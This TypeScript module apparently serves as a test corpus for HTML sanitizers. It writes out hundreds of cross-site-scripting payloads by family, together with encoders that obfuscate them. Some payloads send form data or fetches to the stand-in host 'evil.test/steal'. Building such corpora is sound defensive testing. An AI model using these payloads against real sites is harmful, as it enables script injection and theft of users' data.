/**
 * Hostile markup as the public test corpora of HTML sanitizers collect it, written out by family.
 * Every payload that can run code calls `__pwned(<its id>)`, a global the journey plants, so a run
 * names the payload that caused it; every address that should never be fetched points at the
 * foreign origin `evil.test`. Each payload closes what it opens, so the ones after it are read in
 * the ordinary state and the marker written after each one shows as text.
 */

export const FOREIGN = 'evil.test'

/**
 * One numbered entry, shared by `PAYLOADS` and `PICTURE_ADDRESSES`. The id is also baked into
 * `markup` as the argument of the call, so the two have to be produced together: changing one on
 * its own makes a run name the wrong payload.
 */
export interface Payload {
  /**
   * Follows from position, not from a stored number. Putting a builder in the middle of a list
   * moves the ids of all later entries, picture addresses included, so an id can be looked up only
   * in the table that produced it.
   */
  id: number
  /**
   * The label paired with the builder's list in `FAMILIES`, or 'picture addresses'. It affects
   * neither the id nor the markup.
   */
  family: string
  /**
   * Finished text with the call already in place and no marker; whoever writes it adds
   * `marker(id)`. For the picture addresses it is a bare attribute value, not an element.
   */
  markup: string
}

/**
 * A function rather than a string, because the id is known only once the lists are joined. The
 * argument looks like `__pwned(7)`: no quotes, spaces or angle brackets, so it fits an unquoted
 * attribute or a quoted string as it is. Builders that ignore it still match the type, and nothing
 * in their markup then carries the id.
 */
type Build = (call: string) => string

/**
 * Decimal character references: `_` is code 95 and becomes `&#95;`. The HTML parser decodes them
 * in an attribute value before the value is used as script or address. `charCodeAt(0)` reads one
 * UTF-16 unit, so a character outside the basic plane would lose its second half; the inputs here
 * are ASCII.
 */
const entities = (text: string) => Array.from(text, (c) => `&#${c.charCodeAt(0)};`).join('')
/**
 * The same in base 16: `j` is code 106 and becomes `&#x6a;`. One frame payload passes a whole
 * script element through it, which turns back into markup only when the `srcdoc` value is decoded.
 */
const hexEntities = (text: string) => Array.from(text, (c) => `&#x${c.charCodeAt(0).toString(16)};`).join('')
/**
 * Seven digits and no semicolon: `j` becomes `&#0000106`. The parser ends such a reference at the
 * first character that is not a digit, here the next `&` or the closing quote, so text starting
 * with a digit must not follow directly.
 */
const paddedEntities = (text: string) => Array.from(text, (c) => `&#${String(c.charCodeAt(0)).padStart(7, '0')}`).join('')
/**
 * `(` is code 40 and becomes `%28`. The padding keeps two digits for codes below 16; a code above
 * 255 would give three and break the escape, so the text must stay in single-byte range. Browsers
 * undo this encoding in a `javascript:` address before running it.
 */
const percent = (text: string) => Array.from(text, (c) => `%${c.charCodeAt(0).toString(16).padStart(2, '0')}`).join('')
const jsEscapes = (text: string) => Array.from(text, (c) => (/[a-z_]/i.test(c) ? `\\u${c.charCodeAt(0).toString(16).padStart(4, '0')}` : c)).join('')
/**
 * Hides the text from a search for tags or for the call's name. `atob` gives back one character
 * per byte, so only ASCII comes back unchanged there.
 */
const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64')
const evil = (path = '') => `https://${FOREIGN}/${path}`

/**
 * Listed first in `FAMILIES`, so positions here equal ids. A script element set through
 * `innerHTML` does not run, but a handler such as `onerror` on a picture that fails to load does,
 * which is why handlers fill most of the list. The hover, pointer and click entries need a pointer
 * action. In the entry ending in `//`, the unquoted value takes in the slashes and they become a
 * harmless JavaScript comment after the call.
 */
const scriptsAndHandlers: Build[] = [
  (c) => `<script>${c}</script>`,
  (c) => `<ScRiPt>${c}</sCrIpT>`,
  (c) => `<script/x>${c}</script>`,
  () => `<script src="${evil('x.js')}"></script>`,
  (c) => `<script>/*</script><script>*/${c}</script>`,
  (c) => `<img src=x onerror=${c}>`,
  (c) => `<img src="x" onerror="${c}">`,
  (c) => `<img/src=x/onerror=${c}>`,
  (c) => `<img src onerror=${c}>`,
  (c) => `<IMG SRC=x ONERROR=${c}>`,
  (c) => `<img src=x onerror=${entities(c)}>`,
  (c) => `<img src=x onerror="${hexEntities(c)}">`,
  (c) => `<img src=x onerror="${jsEscapes(c)}">`,
  (c) => `<img src=x onerror="eval(atob('${base64(c)}'))">`,
  (c) => `<img src=x:y onerror=eval(alt) alt="${c}">`,
  (c) => `<img """><script>${c}</script>">`,
  (c) => `<img src="x\`" onerror=${c}>`,
  (c) => `<image src=x onerror=${c}>`,
  (c) => `<svg onload=${c}></svg>`,
  (c) => `<svg/onload=${c}></svg>`,
  (c) => `<body onload=${c}>`,
  (c) => `<body onpageshow=${c}>`,
  (c) => `<iframe onload=${c}></iframe>`,
  (c) => `<input autofocus onfocus=${c}>`,
  (c) => `<select autofocus onfocus=${c}></select>`,
  (c) => `<textarea autofocus onfocus=${c}></textarea>`,
  (c) => `<keygen autofocus onfocus=${c}>`,
  (c) => `<details open ontoggle=${c}><summary>s</summary></details>`,
  (c) => `<video><source onerror=${c}></video>`,
  (c) => `<video src=x onerror=${c}></video>`,
  (c) => `<audio src=x onerror=${c}></audio>`,
  (c) => `<video src=x onloadstart=${c}></video>`,
  (c) => `<video src=x preload=auto onloadedmetadata=${c} onerror=${c}></video>`,
  (c) => `<video controls autoplay muted onplay=${c}><source src=x onerror=${c}></video>`,
  () => `<video controls><track default kind=captions src="${evil('t.vtt')}"></video>`,
  (c) => `<marquee onstart=${c}>m</marquee>`,
  (c) => `<div onmouseover=${c} style="width:100%;height:40px">hover</div>`,
  (c) => `<p onpointerenter=${c}>p</p>`,
  (c) => `<b onclick=${c}>b</b>`,
  (c) => `<div style="animation-name:x" onanimationstart=${c}>a</div>`,
  (c) => `<style onload=${c}></style>`,
  (c) => `<link rel=stylesheet href=x onerror=${c}>`,
  (c) => `<input type=image src=x onerror=${c}>`,
  (c) => `<object data=x onerror=${c}></object>`,
  (c) => `<frameset onload=${c}></frameset>`,
  (c) => `<table background=x onerror=${c}><tr><td>t</td></tr></table>`,
  (c) => `<img src=x onerror\n=${c}>`,
  (c) => `<img src=x\nonerror=${c}>`,
  (c) => `<img src=x onerror=${c}//>`,
  (c) => `<img src=x onError=${c}>`,
]

const addresses: Build[] = [
  (c) => `<a href="javascript:${c}">a</a>`,
  (c) => `<a href="JaVaScRiPt:${c}">a</a>`,
  (c) => `<a href="javascript&colon;${c}">a</a>`,
  (c) => `<a href="javascript&#58;${c}">a</a>`,
  (c) => `<a href="javascript&#x3A;${c}">a</a>`,
  (c) => `<a href="jav&#x09;ascript:${c}">a</a>`,
  (c) => `<a href="jav&#x0A;ascript:${c}">a</a>`,
  (c) => `<a href="jav&Tab;ascript:${c}">a</a>`,
  (c) => `<a href="${entities(`javascript:${c}`)}">a</a>`,
  (c) => `<a href="${hexEntities(`javascript:${c}`)}">a</a>`,
  (c) => `<a href="${paddedEntities(`javascript:${c}`)}">a</a>`,
  (c) => `<a href=" javascript:${c}">a</a>`,
  (c) => `<a href="&#14;javascript:${c}">a</a>`,
  (c) => `<a href="&#x01;javascript:${c}">a</a>`,
  (c) => `<a href="javascript://%0A${c}">a</a>`,
  (c) => `<a href="javascript:${percent(c)}">a</a>`,
  (c) => `<a href="data:text/html,<script>${c}</script>">a</a>`,
  (c) => `<a href="data:text/html;base64,${base64(`<script>${c}</script>`)}">a</a>`,
  (c) => `<a href="DATA:text/html,<script>${c}</script>">a</a>`,
  () => `<a href="vbscript:msgbox(1)">a</a>`,
  () => `<a href="VBScript:msgbox(1)">a</a>`,
  (c) => `<a href="java&#0;script:${c}">a</a>`,
  (c) => `<a href="javascript:${c}" target=_self>a</a>`,
  (c) => `<area href="javascript:${c}">`,
  (c) => `<map name=m><area shape=rect coords=0,0,50,50 href="javascript:${c}"></map>`,
  (c) => `<iframe src="javascript:${c}"></iframe>`,
  (c) => `<iframe src="data:text/html,<script>${c}</script>"></iframe>`,
  (c) => `<embed src="javascript:${c}">`,
  (c) => `<object data="javascript:${c}"></object>`,
  (c) => `<img src="javascript:${c}">`,
  (c) => `<video src="javascript:${c}" autoplay></video>`,
  (c) => `<video src="data:text/html,<script>${c}</script>"></video>`,
  (c) => `<a href="javascript:void(0)" onclick=${c}>a</a>`,
  (c) => `<a href="&#1;javascript:${c}">a</a>`,
  (c) => `<a href="\u2028javascript:${c}">a</a>`,
  () => `<img src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg"><image href="${evil('d.png')}"/></svg>`)}">`,
  (c) => `<a href="data:image/svg+xml,<svg onload=${c}>">a</a>`,
]

/**
 * Inside `svg` and `math` the parser follows other rules. An SVG `style` holds elements rather
 * than raw text, so an `img` in it becomes a real picture, while `foreignObject`, `desc` and
 * `title` switch back to HTML for their content. The `animate` entry has no dangerous `href` in
 * its markup: the value is set on the link later, by the animation.
 */
const svgAndMath: Build[] = [
  (c) => `<svg><script>${c}</script></svg>`,
  (c) => `<svg><script href="data:,${c}"></script></svg>`,
  (c) => `<svg><script xlink:href="data:,${c}"></script></svg>`,
  (c) => `<svg><a xlink:href="javascript:${c}"><text y=20>x</text></a></svg>`,
  (c) => `<svg><a><rect width=100 height=20></rect><animate attributeName=href values="javascript:${c}"></animate></a></svg>`,
  (c) => `<svg><animate onbegin=${c} attributeName=x dur=1s></animate></svg>`,
  (c) => `<svg><set onbegin=${c} attributeName=x to=1></set></svg>`,
  (c) => `<svg><foreignObject><img src=x onerror=${c}></foreignObject></svg>`,
  (c) => `<svg><desc><img src=x onerror=${c}></desc></svg>`,
  (c) => `<svg><title><img src=x onerror=${c}></title></svg>`,
  (c) => `<svg><style><img src=x onerror=${c}></style></svg>`,
  (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c}>"></a></style></svg>`,
  () => `<svg><image href="${evil('i.png')}"></image></svg>`,
  () => `<svg><filter><feImage href="${evil('f.png')}"></feImage></filter></svg>`,
  (c) => `<svg><use href="data:image/svg+xml,&lt;svg id='u' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${c}'/&gt;&lt;/svg&gt;#u"></use></svg>`,
  (c) => `<svg><discard onbegin=${c}></discard></svg>`,
  (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}></style></mglyph></table></mtext></math>`,
  (c) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${c} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c}></annotation-xml></math>`,
  (c) => `<math href="javascript:${c}">m</math>`,
  (c) => `<math><maction actiontype=statusline xlink:href="javascript:${c}">m</maction></math>`,
  (c) => `<math><mi xlink:href="data:x,<script>${c}</script>">m</mi></math>`,
  (c) => `<svg><iframe onload=${c}></iframe></svg>`,
  (c) => `<svg><img src=x onerror=${c}></svg>`,
]

/**
 * These are read differently depending on the parser's state or on a second parse. With scripting
 * on, `noscript` holds raw text up to its first closing tag, so the picture inside the `title`
 * value gets out; with scripting off it stays an attribute. Template content sits in a separate
 * fragment that an ordinary walk of the tree does not enter. The entries written with `&lt;` are
 * plain text after one parse and become elements only if that text is parsed again.
 */
const mutations: Build[] = [
  (c) => `<noscript><p title="</noscript><img src=x onerror=${c}>"></p></noscript>`,
  (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c}></style></mglyph></form></mtext></math></form>`,
  (c) => `<template><img src=x onerror=${c}></template>`,
  (c) => `<template><template><script>${c}</script></template></template>`,
  (c) => `<template><template><template><img src=x onerror=${c}></template></template></template>`,
  (c) => `<table><template><img src=x onerror=${c}></template></table>`,
  (c) => `<xmp><img src=x onerror=${c}></xmp>`,
  (c) => `<noembed><img src=x onerror=${c}></noembed>`,
  (c) => `<noframes><img src=x onerror=${c}></noframes>`,
  (c) => `<iframe><img src=x onerror=${c}></iframe>`,
  (c) => `<textarea><img src=x onerror=${c}></textarea>`,
  (c) => `<title><img src=x onerror=${c}></title>`,
  (c) => `<style><img src=x onerror=${c}></style>`,
  (c) => `<!--><img src=x onerror=${c}>-->`,
  (c) => `<!--<img src="--><img src=x onerror=${c}>">`,
  (c) => `<![CDATA[><img src=x onerror=${c}>]]>`,
  (c) => `<?xml ><img src=x onerror=${c}>?>`,
  (c) => `</p><img src=x onerror=${c}>`,
  (c) => `<a title="</a><img src=x onerror=${c}>">t</a>`,
  (c) => `<div id="<img src=x onerror=${c}>">d</div>`,
  (c) => `<select><template><style><img src=x onerror=${c}></style></template></select>`,
  (c) => `<svg><p><style><img src=x onerror=${c}></style></p></svg>`,
  (c) => `<math><mi><style><img src=x onerror=${c}></style></mi></math>`,
  (c) => `<table><tr><td><svg><desc><table><tr><td></svg><img src=x onerror=${c}></td></tr></table></desc></svg></td></tr></table>`,
  (c) => `<object><param name=src value="javascript:${c}"></object>`,
  () => `<form id=attributes><input name=attributes></form>`,
  () => `<img name=getElementById><img name=body><img id=__pwned>`,
  (c) => `<a id=defaultView href="javascript:${c}">c</a>`,
  (c) => `<div>&lt;img src=x onerror=${c}&gt;</div>`,
  (c) => `<p>&#60;script&#62;${c}&#60;/script&#62;</p>`,
  (c) => `<scr<script>ipt>${c}</scr</script>ipt>`,
  (c) => `<<img src=x onerror=${c}>>`,
  (c) => `<img src=x onerror=${c} <b>`,
  (c) => `<svg><![CDATA[<img src=x onerror=${c}>]]></svg>`,
  (c) => `<math><![CDATA[</math><img src=x onerror=${c}>]]></math>`,
]

const framesAndDocument: Build[] = [
  (c) => `<iframe srcdoc="<script>parent.${c}</script>"></iframe>`,
  (c) => `<iframe srcdoc="&lt;img src=x onerror=${c}&gt;"></iframe>`,
  (c) => `<iframe srcdoc="${hexEntities(`<script>${c}</script>`)}"></iframe>`,
  () => `<iframe src="${evil('frame')}"></iframe>`,
  () => `<frameset><frame src="${evil('frame')}"></frameset>`,
  (c) => `<meta http-equiv=refresh content="0;url=javascript:${c}">`,
  () => `<meta http-equiv="refresh" content="0; url=${evil('refresh')}">`,
  (c) => `<meta http-equiv=refresh content="0;url=data:text/html,<script>${c}</script>">`,
  () => `<meta http-equiv="Set-Cookie" content="pwned=1">`,
  () => `<meta charset="UTF-7"><p>+ADw-script+AD4-x+ADw-/script+AD4-</p>`,
  () => `<base href="${evil()}"><img src="based.png">`,
  (c) => `<base href="javascript:${c}//"><a href="x">b</a>`,
  () => `<base target=_top>`,
  () => `<form action="${evil('steal')}"><input name=p value=1><button>go</button></form>`,
  () => `<form id=hf action="${evil('steal')}"></form><button form=hf>go</button>`,
  () => `<form><button formaction="${evil('steal')}">go</button></form>`,
  (c) => `<form action="javascript:${c}"><input type=submit></form>`,
  (c) => `<isindex action="javascript:${c}" type=image>`,
  () => `<link rel=stylesheet href="${evil('x.css')}">`,
  () => `<link rel=prefetch href="${evil('prefetch')}">`,
  () => `<link rel=import href="${evil('import')}">`,
  () => `<object data="${evil('x.swf')}"></object>`,
  () => `<embed src="${evil('x.swf')}">`,
  () => `<applet code="x" codebase="${evil()}"></applet>`,
  () => `<portal src="${evil('portal')}"></portal>`,
  () => `<video poster="${evil('poster.png')}"></video>`,
  () => `<img srcset="${evil('s.png')} 1x">`,
  () => `<picture><source srcset="${evil('p.png')}"><img></picture>`,
  () => `<input type=image src="${evil('in.png')}">`,
  () => `<body background="${evil('bg.png')}">`,
  () => `<table background="${evil('tb.png')}"><tr><td>t</td></tr></table>`,
  () => `<a ping="${evil('ping')}" href="https://example.org/">p</a>`,
]

/**
 * Two aims are mixed here: fetching from `FOREIGN` through CSS, and drawing over, moving or
 * widening the page around the text. CSS has escapes of its own, applied after HTML decoding: `\70
 * ` is `p`, with the space ending the escape, so `\70 osition` reads as `position`, and `u\rl`
 * reads as `url`. The doubled backslashes in the source put a single one into the markup.
 */
const styles: Build[] = [
  () => `<div style="background:url(${evil('a.png')})">s</div>`,
  () => `<div style="background-color:#fff;background-image:url('${evil('b.png')}')">s</div>`,
  (c) => `<div style="background-image:url(javascript:${c})">s</div>`,
  (c) => `<div style="width:expression(${c})">s</div>`,
  () => `<div style="behavior:url(${evil('x.htc')})">s</div>`,
  () => `<div style="-moz-binding:url(${evil('x.xml#b')})">s</div>`,
  () => `<style>@import '${evil('x.css')}';</style>`,
  () => `<style>p{background:url(${evil('c.png')})}</style>`,
  () => `<div style="background-color:u\\rl(${evil('d.png')})">s</div>`,
  () => `<div style="background-color:&#x75;rl(${evil('e.png')})">s</div>`,
  () => `<div style="background-color:url&#40;${evil('f.png')})">s</div>`,
  () => `<div style="color:red;background-color:image-set('${evil('g.png')}' 1x)">s</div>`,
  () => `<div style="list-style-type:url(${evil('h.png')})">s</div>`,
  () => `<div style="font-family:x;src:url(${evil('font.woff')})">s</div>`,
  () => `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:red">overlay</div>`,
  () => `<div style="position:absolute;top:0;left:0;width:390px;height:60px;background:blue">overlay</div>`,
  () => `<div style="position:sticky;top:0">sticky</div>`,
  () => `<div style="position&#58;fixed;top:0">fixed</div>`,
  () => `<div style="/**/position:fixed;top:0">fixed</div>`,
  () => `<div style="\\70 osition:fixed;top:0">fixed</div>`,
  () => `<div style="margin-top:-2000px;height:80px;background:green">up</div>`,
  () => `<div style="margin-left:-2000px;width:5000px">wide</div>`,
  () => `<div style="width:5000px;height:20px;background:orange">wide</div>`,
  () => `<div style="display:block;font-size:400px;line-height:1">大</div>`,
  () => `<div style="transform:translateY(-500px)">moved</div>`,
  () => `<div style="inset:0;position:fixed">inset</div>`,
  () => `<div style="display:contents;position:fixed">contents</div>`,
  () => `<span style="white-space:nowrap">${'没有换行的很长一行'.repeat(60)}</span>`,
  () => `<table width=5000><tr><td width=5000>wide table</td></tr></table>`,
  () => `<img width=5000 height=5000 src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==">`,
  () => `<font size=100 color=red>font</font>`,
  () => `<marquee>moving</marquee><blink>blink</blink>`,
  () => `<div style="color:red !important;z-index:99999;content:'x'">z</div>`,
  () => `<p style="height:100vh;width:100vw;background:black">tall</p>`,
]

/** A letter under a tower of stacked marks: its ink rises far above its line, towards whatever is drawn above it. */
export const TOWERING = `T${'\u030D\u030E\u0304\u0305\u033F\u0311\u0306\u0310\u0352\u0357'.repeat(30)}op`

const unicode: Build[] = [
  (c) => `<a href="\\u006Aavascript:${c}">u</a>`,
  (c) => `<img src=x onerror="\\u0065val('${c}')">`,
  () => `＜script＞alert(1)＜/script＞`,
  () => `\u202Eevil\u202C normal`,
  () => `zero\u200Bwidth\u200D\uFEFFmarks`,
  () => `line\u2028separator\u2029para`,
  (c) => `<scr&#0;ipt>${c}</scr&#0;ipt>`,
  (c) => `<script\u000C>${c}</script>`,
  () => `Z${'\u0336\u0337\u0338\u0489'.repeat(60)}algo`,
  () => TOWERING,
  () => `\uD83D\uDE00 emoji \uFFFD replacement`,
  (c) => `<img src=x onerror="${jsEscapes(c).replace(/\\/g, '&#x5c;')}">`,
  (c) => `%3Cscript%3E${c}%3C/script%3E`,
  (c) => `&lt;script&gt;${c}&lt;/script&gt;`,
  (c) => `\\x3cscript\\x3e${c}\\x3c/script\\x3e`,
  (c) => `{{constructor.constructor('${c}')()}}`,
  (c) => `\${${c}}`,
]

/**
 * Length, depth and number instead of syntax: 600 nested `div` pairs, 800 attributes from `a0` to
 * `a799`, and 3,000 letters with no place to break. In the first entry the handler comes after
 * 6,000 characters of title. Together they add over 32,000 characters to each text from
 * `allPayloads`, which any limit on a field has to allow for.
 */
const oversize: Build[] = [
  (c) => `<img src=x title="${'A'.repeat(6_000)}" onerror=${c}>`,
  () => `<a href="https://example.org/${'a'.repeat(6_000)}">long</a>`,
  () => `<p style="color:red;${'x'.repeat(4_000)}">long style</p>`,
  () => `${'<div>'.repeat(600)}deep${'</div>'.repeat(600)}`,
  () => `<b ${Array.from({ length: 800 }, (_, k) => `a${k}=${k}`).join(' ')}>many attributes</b>`,
  () => `${'W'.repeat(3_000)}`,
]

/**
 * The order of this list sets the ids: the first family has 50 builders, so the first address
 * payload is 51. A new list has to be entered here to reach `PAYLOADS`. The tuple type keeps label
 * and builders apart; without it each element would be inferred as a mixed array and the
 * destructuring below would not type-check.
 */
const FAMILIES: [string, Build[]][] = [
  ['script and event handlers', scriptsAndHandlers],
  ['javascript:, data: and vbscript: addresses', addresses],
  ['SVG and MathML', svgAndMath],
  ['namespace confusion and mutation', mutations],
  ['frames, meta refresh, base and forms', framesAndDocument],
  ['style sheets and inline styles', styles],
  ['unicode and escapes', unicode],
  ['oversize', oversize],
]

/** The whole table, numbered from 1 (0 is the spy's own planted script). */
export const PAYLOADS: readonly Payload[] = FAMILIES.flatMap(([family, builds]) => builds.map((build) => ({ family, build }))).map(
  ({ family, build }, index) => ({ id: index + 1, family, markup: build(`__pwned(${index + 1})`) }),
)

/** Picture addresses that try to leave the attribute they are written into or to run as an address. */
export const PICTURE_ADDRESSES: readonly Payload[] = [
  (c: string) => `x" onerror="${c}`,
  (c: string) => `x' onerror='${c}`,
  (c: string) => `x"><img src=x onerror=${c}>`,
  (c: string) => `javascript:${c}`,
  (c: string) => `data:text/html,<script>${c}</script>`,
  (c: string) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${c}"/>`,
].map((build, index) => {
  // Continues after the last payload so that no id is used twice: with 200 payloads the six
  // addresses would get 201 to 206. This reads `PAYLOADS.length`, so `PAYLOADS` has to be
  // initialized first.
  const id = PAYLOADS.length + index + 1
  return { id, family: 'picture addresses', markup: build(`__pwned(${id})`) }
})

/** The marker written after payload `id`: plain text that every view should show. */
export function marker(id: number): string {
  // `marker(13)` gives `〔13〕`. These brackets mean nothing in HTML, so the text is the same
  // whether a view parses it or shows it literally, and the closing one keeps a search for `〔1〕`
  // from matching `〔13〕`.
  return `〔${id}〕`
}

/** Every payload followed by its marker, as one text for one field. */
export function allPayloads(): string {
  // Ids rise through the text, so a marker that does not show points to its own payload or to an
  // earlier one that swallowed what followed. `PICTURE_ADDRESSES` are left out because they are
  // written as attribute values, not as text.
  return PAYLOADS.map((payload) => `${payload.markup}${marker(payload.id)}`).join('\n')
}
